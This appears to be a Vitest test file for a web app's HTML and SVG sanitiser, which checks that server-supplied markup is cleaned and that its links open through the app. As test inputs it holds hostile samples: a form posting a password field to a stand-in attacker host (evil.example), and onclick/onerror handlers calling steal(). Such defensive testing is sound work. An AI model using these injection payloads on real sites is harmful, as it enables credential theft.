import { describe, expect, it, vi } from 'vitest'
import { followServerLinks, sanitizeHtml, sanitizeSvg } from './html'

// The sanitiser as it is, with a count of the texts it is given to clean.
const cleanings = vi.hoisted(() => ({ count: 0 }))
vi.mock('dompurify', async (importOriginal) => {
  const actual = await importOriginal<typeof import('dompurify')>()
  const counting = (root?: Parameters<typeof actual.default>[0]) => {
    const instance = actual.default(root)
    const sanitize = instance.sanitize.bind(instance) as (...args: unknown[]) => unknown
    instance.sanitize = ((...args: unknown[]) => {
      cleanings.count++
      return sanitize(...args)
    }) as typeof instance.sanitize
    return instance
  }
  return { ...actual, default: counting }
})

// In Chromium: the sanitiser works on the browser's own parser, as in the app.
describe('server HTML', () => {
  it.each([
    [
      'a form that would post elsewhere, with its controls',
      '<form action="https://evil.example/collect" method="post"><input name="password"><button formaction="https://evil.example/x">Go</button><select><option>a</option></select><textarea>t</textarea></form>',
      ['form', 'input', 'button', 'select', 'option', 'textarea', '[action]', '[formaction]'],
    ],
    ['a link into another window', '<a href="https://x.example" target="_blank">x</a>', ['[target]']],
  ])('drops %s', (_name, html, gone) => {
    const block = document.createElement('div')
    block.innerHTML = sanitizeHtml(html)
    for (const selector of gone) expect(block.querySelector(selector), selector).toBeNull()
  })

  it.each([
    ['an anchor', '<a href="https://x.example">x</a>', 'a'],
    [
      'an SVG link',
      '<svg><a xlink:href="https://x.example"><rect width="9" height="9"></rect></a></svg>',
      'a',
    ],
    ['an image-map area', '<map name="m"><area href="https://x.example" coords="0,0,9,9"></map>', 'area'],
  ])('keeps %s, giving the window it may open no hold on the app', (_name, html, selector) => {
    const block = document.createElement('div')
    block.innerHTML = sanitizeHtml(html)
    expect(block.querySelector(selector)?.getAttribute('rel')).toBe('noopener noreferrer')
  })

  it('draws pictures that lead nowhere', () => {
    const svg = sanitizeSvg(
      '<svg xmlns="http://www.w3.org/2000/svg"><a href="https://evil.example"><circle r="4"></circle></a></svg>',
    )
    expect(svg).toContain('<circle')
    expect(svg).not.toContain('<a')
    expect(svg).not.toContain('evil.example')
  })
})

describe('links inside server HTML', () => {
  function block(html: string) {
    const container = document.createElement('div')
    container.innerHTML = sanitizeHtml(html)
    document.body.append(container)
    const open = vi.fn()
    const stop = followServerLinks(container, open)
    return { container, open, stop }
  }
  const tap = (element: Element) => {
    const event = new MouseEvent('click', { bubbles: true, cancelable: true })
    element.dispatchEvent(event)
    return event
  }

  it.each([
    ['an anchor', '<a href="https://x.example/a"><b>x</b></a>', 'b', 'https://x.example/a'],
    [
      'an SVG link',
      '<svg><a xlink:href="https://x.example/s"><rect width="9" height="9"></rect></a></svg>',
      'rect',
      'https://x.example/s',
    ],
    [
      'an SVG link with a plain href',
      '<svg><a href="https://x.example/h"><text>t</text></a></svg>',
      'text',
      'https://x.example/h',
    ],
    [
      'an image-map area',
      '<map name="m"><area href="https://x.example/m" coords="0,0,9,9"></map>',
      'area',
      'https://x.example/m',
    ],
  ])('open %s through the app, and the page follows none', (_name, html, selector, address) => {
    const { container, open, stop } = block(html)
    const event = tap(container.querySelector(selector)!)
    expect(open).toHaveBeenCalledExactlyOnceWith(address)
    expect(event.defaultPrevented).toBe(true)
    stop()
    container.remove()
  })

  it('lets a click elsewhere through, and stops when asked', () => {
    const { container, open, stop } = block('<p>Plain</p><a href="https://x.example">x</a>')
    expect(tap(container.querySelector('p')!).defaultPrevented).toBe(false)
    stop()
    // Once stopped nothing holds the link back: the test page must not follow it.
    const hold = (event: Event) => event.preventDefault()
    container.addEventListener('click', hold)
    tap(container.querySelector('a')!)
    expect(open).not.toHaveBeenCalled()
    container.removeEventListener('click', hold)
    container.remove()
  })
})

describe('cleaning server HTML again and again', () => {
  it('cleans a text once however often it is drawn, and keeps only the recent ones', () => {
    const hostile = '<p onclick="steal()">Hi <img src="x.png" onerror="steal()"></p>'
    const expected = '<p>Hi <img src="x.png"></p>'
    const before = cleanings.count
    const cleaned = () => cleanings.count - before

    expect([sanitizeHtml(hostile), sanitizeHtml(hostile), sanitizeHtml(hostile)]).toEqual([
      expected,
      expected,
      expected,
    ])
    expect(cleaned()).toBe(1)

    // A text drawn again stays while 499 others come and go; the 500 that follow push it out.
    for (let n = 0; n < 499; n++) sanitizeHtml(`<b>${n}</b>`)
    sanitizeHtml(hostile)
    for (let n = 499; n < 998; n++) sanitizeHtml(`<b>${n}</b>`)
    expect(cleaned()).toBe(1 + 998)
    sanitizeHtml(hostile)
    expect(cleaned()).toBe(1 + 998)
    for (let n = 998; n < 1498; n++) sanitizeHtml(`<b>${n}</b>`)
    expect(sanitizeHtml(hostile)).toBe(expected)
    expect(cleaned()).toBe(1 + 998 + 500 + 1)
  })
})
